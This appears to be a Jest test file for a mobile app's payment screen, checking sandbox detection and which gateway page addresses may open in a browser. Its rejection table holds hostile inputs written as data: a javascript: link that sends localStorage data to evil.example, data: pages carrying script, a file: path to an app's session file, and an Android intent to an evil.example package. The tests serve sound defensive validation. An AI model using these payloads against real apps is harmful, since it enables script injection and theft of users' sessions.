import type { PaymentAttempt } from '../../api/commerce-types';
import { isSandboxPayment, NO_GATEWAY_PAGE, presentPayment } from './present-payment';

const ATTEMPT: PaymentAttempt = {
  reference: 'PAY-1',
  provider: 'PAYSTACK',
  authorizationUrl: 'https://checkout.example/pay/PAY-1',
  statusLabel: 'Awaiting payment',
  amountExpected: '2500.00',
};

describe('presentPayment', () => {
  // The sandbox case keeps the base page address, which proves that the provider is tested before
  // the address. Null and empty addresses give the same result, because the function tests for a
  // truthy value.
  it.each<[string, Partial<PaymentAttempt>, ReturnType<typeof presentPayment>]>([
    [
      'a sandbox attempt, even with a page',
      { provider: 'SANDBOX' },
      { kind: 'sandbox', reference: 'PAY-1' },
    ],
    [
      'a gateway attempt with its page',
      {},
      { kind: 'external-browser', url: 'https://checkout.example/pay/PAY-1' },
    ],
    [
      'a gateway attempt without a page',
      { authorizationUrl: null },
      {
        kind: 'unavailable',
        reason: 'This payment attempt has no gateway page. Start a new payment.',
      },
    ],
    [
      'a gateway attempt with an empty page address',
      { authorizationUrl: '' },
      {
        kind: 'unavailable',
        reason: 'This payment attempt has no gateway page. Start a new payment.',
      },
    ],
  ])('%s', (_case, change, expected) => {
    expect(presentPayment({ ...ATTEMPT, ...change })).toEqual(expected);
  });
});

describe('presentPayment opens nothing but a web page', () => {
  const LOCAL_API = 'http://127.0.0.1:4000/api/v1';
  const LIVE_API = 'https://api.korvani.example/api/v1';
  const UNAVAILABLE = { kind: 'unavailable', reason: NO_GATEWAY_PAGE } as const;

  it.each<[string, string, string]>([
    ['a javascript: link', 'javascript:fetch("//evil.example/"+localStorage.length)', LOCAL_API],
    ['a javascript: link in capitals', 'JavaScript:alert(1)', LOCAL_API],
    ['a data: page', 'data:text/html,<script>alert(1)</script>', LOCAL_API],
    ['a file: address', 'file:///data/data/ng.korvani/shared_prefs/session.xml', LOCAL_API],
    ['an Android intent', 'intent://pay#Intent;scheme=https;package=evil.example;end', LOCAL_API],
    ['plain HTTP while the API is HTTPS', 'http://checkout.example/pay/PAY-1', LIVE_API],
    ['leading blanks before a gateway page', '  https://checkout.example/pay/PAY-1', LIVE_API],
    ['leading blanks before a javascript: link', ' \tjavascript:alert(1)', LOCAL_API],
    ['a blank inside the scheme', 'java script:alert(1)', LOCAL_API],
    ['https: with no host', 'https:', LIVE_API],
    ['https: with an empty host', 'https:///pay/PAY-1', LIVE_API],
    ['https: without its slashes', 'https:checkout.example/pay', LIVE_API],
    ['a relative path', '/pay/PAY-1', LIVE_API],
  ])('%s is unavailable', (_case, authorizationUrl, apiBaseUrl) => {
    expect(presentPayment({ ...ATTEMPT, authorizationUrl }, apiBaseUrl)).toEqual(UNAVAILABLE);
  });

  it.each<[string, string, string]>([
    ['an HTTPS page', 'https://checkout.example/pay/PAY-1', LIVE_API],
    ['an HTTPS page written in capitals', 'HTTPS://checkout.example/pay/PAY-1', LIVE_API],
    ['an HTTPS page on a port, with a query', 'https://checkout.example:8443/pay?ref=1', LIVE_API],
    ['plain HTTP while the API is plain HTTP too', 'http://127.0.0.1:4000/pay/PAY-1', LOCAL_API],
  ])('%s opens as given', (_case, authorizationUrl, apiBaseUrl) => {
    expect(presentPayment({ ...ATTEMPT, authorizationUrl }, apiBaseUrl)).toEqual({
      kind: 'external-browser',
      url: authorizationUrl,
    });
  });
});

describe('isSandboxPayment', () => {
  // Null and undefined are listed apart because callers may pass either, and both must give false
  // rather than throw.
  it.each<[string, PaymentAttempt | null | undefined, boolean]>([
    ['a sandbox attempt', { ...ATTEMPT, provider: 'SANDBOX' }, true],
    ['a gateway attempt', ATTEMPT, false],
    ['no attempt', null, false],
    ['an absent attempt', undefined, false],
  ])('%s: %s', (_case, attempt, expected) => {
    expect(isSandboxPayment(attempt)).toBe(expected);
  });
});
